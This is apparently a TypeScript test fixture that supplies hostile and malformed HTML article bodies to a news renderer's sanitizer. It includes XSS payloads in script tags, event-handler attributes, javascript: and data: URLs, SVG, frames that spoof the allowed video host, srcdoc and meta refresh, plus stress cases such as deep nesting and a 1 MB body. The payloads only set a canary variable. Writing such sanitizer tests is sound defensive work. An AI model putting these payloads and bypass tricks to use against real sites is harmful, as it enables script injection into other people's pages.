// Article bodies written to attack or break the body renderer. Each one that could run code
// would set `__bodyCanary`; none may, and each must still render what it can.
const canary = "window.__bodyCanary='ran'";

/**
 * Each name is put on a paragraph, a link, a picture and an open details element, so the ten names
 * yield forty attributes in a single body. Some of these events need a click or a pointer, while
 * others, such as load and error, can fire with no action by the reader. The last entry repeats
 * onclick in mixed case: HTML ignores case in attribute names, so a filter that compares them
 * exactly would miss it.
 */
const eventAttributes = [
  'onclick',
  'onload',
  'onerror',
  'onmouseover',
  'onfocus',
  'onanimationstart',
  'onpointerdown',
  'ontoggle',
  'onbegin',
  'oNcLiCk',
];

/**
 * One case for the renderer: a label telling which kind of markup is tried, and the markup itself.
 */
export interface HostileBody {
  readonly name: string;
  /**
   * Raw markup, not escaped and in places deliberately malformed; it must reach the renderer
   * unchanged to be of use.
   */
  readonly html: string;
}

/**
 * The strings are built when the module loads, including 10,486 copies of one paragraph for the
 * large body. Many bodies put plain text beside the harmful part, so a test can tell removing that
 * part from dropping everything. Some frames imitate the allowed video host, by using it as the
 * beginning of a longer host name or by placing its address after a script comment, which a plain
 * substring match would accept. Another pairs a genuine address with srcdoc, which browsers prefer
 * over src.
 */
export const hostileBodies: readonly HostileBody[] = [
  {
    name: 'script and style tags',
    html:
      `<p>до</p><script>${canary}</script><script src="https://evil.test/x.js"></script>` +
      `<style>p { display: none } * { background: url("javascript:${canary}") }</style>` +
      `<p>после<script>${canary}</script></p>`,
  },
  {
    name: 'event-handler attributes',
    html: eventAttributes
      .map(
        (name) =>
          `<p ${name}="${canary}"><a href="https://example.org" ${name}="${canary}">ссылка</a>` +
          `<img src="https://evil.test/none.png" ${name}="${canary}"></p>` +
          `<details open ${name}="${canary}"><summary>итог</summary></details>`,
      )
      .join(''),
  },
  {
    name: 'script addresses in links and pictures',
    html:
      `<p><a href="javascript:${canary}">js</a> <a href=" JaVaScRiPt:${canary}">js2</a> ` +
      `<a href="java&#x09;script:${canary}">js3</a> <a href="vbscript:msgbox(1)">vb</a> ` +
      `<a href="data:text/html,<script>${canary}</script>">data</a></p>` +
      `<img src="javascript:${canary}"><img src="data:image/svg+xml,<svg onload=&quot;${canary}&quot;>">` +
      `<img src="vbscript:msgbox(1)" srcset="javascript:${canary} 1x"><p style="background:url(javascript:x)">стиль</p>`,
  },
  {
    name: 'frames to other sites and with srcdoc',
    html:
      '<p>кадры</p><iframe src="https://evil.test/embed/x"></iframe>' +
      `<iframe srcdoc="<script>parent.${canary}</script>"></iframe>` +
      `<iframe src="javascript:parent.${canary}//https://www.youtube.com/embed/x"></iframe>` +
      '<iframe src="https://www.youtube.com.evil.test/embed/x"></iframe>' +
      `<iframe src="https://www.youtube.com/embed/x" srcdoc="<script>parent.${canary}</script>" onload="${canary}"></iframe>` +
      '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x">',
  },
  {
    name: 'SVG and MathML with script',
    html:
      `<svg><script>${canary}</script><a href="javascript:${canary}"><text>svg</text></a>` +
      `<animate onbegin="${canary}" attributeName="x"/></svg>` +
      `<math><mtext><script>${canary}</script></mtext></math><p>после svg</p>`,
  },
  {
    name: 'forms, meta refresh and base',
    html:
      '<base href="javascript:/"><meta http-equiv="refresh" content="0;url=javascript:alert(1)">' +
      `<form action="javascript:${canary}"><input autofocus onfocus="${canary}"><button>кнопка</button></form>` +
      '<link rel="import" href="https://evil.test/x.html"><p>после формы</p>',
  },
  {
    name: '10,000 nested elements',
    html:
      '<b>'.repeat(5_000) +
      '<i>'.repeat(5_000) +
      'на дне' +
      '</i>'.repeat(5_000) +
      '</b>'.repeat(5_000),
  },
  {
    name: 'a 1 MB body',
    html: '<p>Длинный абзац новостей с <a href="https://example.org/">ссылкой</a> и <b>выделением</b>.</p>\n'.repeat(
      Math.ceil(1_048_576 / 100),
    ),
  },
  {
    name: 'broken entities and unclosed tags',
    html:
      '<p>&amp &lt;b&gt; &#xZZ; &#99999999; &#0; &notanentity; &#x1F600 <b><i>без закрытия<p>' +
      '<table><tr><td>ячейка<ul><li>пункт<ol><li></table></p></div></span><a href="https://example.org">' +
      '<h2>заголовок без конца<!-- незакрытый комментарий',
  },
];
